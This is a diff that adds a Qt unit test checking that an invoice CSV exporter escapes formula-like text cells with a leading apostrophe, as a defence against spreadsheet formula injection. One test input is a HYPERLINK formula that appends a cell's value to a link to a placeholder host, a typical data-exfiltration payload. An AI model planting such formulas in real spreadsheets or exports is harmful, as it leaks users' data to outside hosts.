@@ -61,6 +61,26 @@ private slots:
                             "Total,Paid,Balance Due,Status\n"));
     }
 
+    // A text cell that a spreadsheet would run as a formula is written quoted behind an
+    // apostrophe, whichever text column it is in; a sign inside a text, and amounts, stay plain.
+    void formulaLikeTextIsWrittenAsText() {
+        const QList<Invoice> docs{
+            row(QStringLiteral("=1+2"), QDateTime(QDate(2025, 3, 5), QTime(9, 0)), QStringLiteral("sale"),
+                QStringLiteral("=HYPERLINK(\"http://x.example/?\"&A1,\"Click\")"), QStringLiteral("+91 98300"),
+                {-50.5, 0, 0, 0, 0, -50.5, 0, -50.5}, QStringLiteral("@paid")),
+            row(QStringLiteral("\tINV-2"), QDateTime(QDate(2025, 3, 6), QTime(9, 0)), QStringLiteral("-sale"),
+                QStringLiteral("-5 Stores"), QStringLiteral("\rX"), {1, 0, 0, 0, 0, 1, 1, 0}, QStringLiteral("paid")),
+            row(QStringLiteral("INV-3"), QDateTime(QDate(2025, 3, 7), QTime(9, 0)), QStringLiteral("sale"),
+                QStringLiteral("A=B, +C"), QStringLiteral("27-AB"), {1, 0, 0, 0, 0, 1, 1, 0}, QStringLiteral("paid")),
+        };
+        const QByteArray lines = taxCsvText(docs).toUtf8().split('\n').mid(1, 3).join('\n');
+        QCOMPARE(lines,
+                 QByteArray("\"'=1+2\",2025-03-05,sale,\"'=HYPERLINK(\"\"http://x.example/?\"\"&A1,\"\"Click\"\")\",\"'+91 98300\","
+                            "-50.50,0.00,0.00,0.00,0.00,-50.50,0.00,-50.50,\"'@paid\"\n"
+                            "\"'\tINV-2\",2025-03-06,\"'-sale\",\"'-5 Stores\",\"'\rX\",1.00,0.00,0.00,0.00,0.00,1.00,1.00,0.00,paid\n"
+                            "INV-3,2025-03-07,sale,\"A=B, +C\",\"27-AB\",1.00,0.00,0.00,0.00,0.00,1.00,1.00,0.00,paid"));
+    }
+
     // Amounts are written as the program writes fixed decimals everywhere, at every size.
     void amountsAsFixedDecimals() {
         for (double v : {0.0, -0.0, -0.004, 0.005, 1.005, 2.675, -2.675, 1234.5, -1000000.015, 12345678901.235,
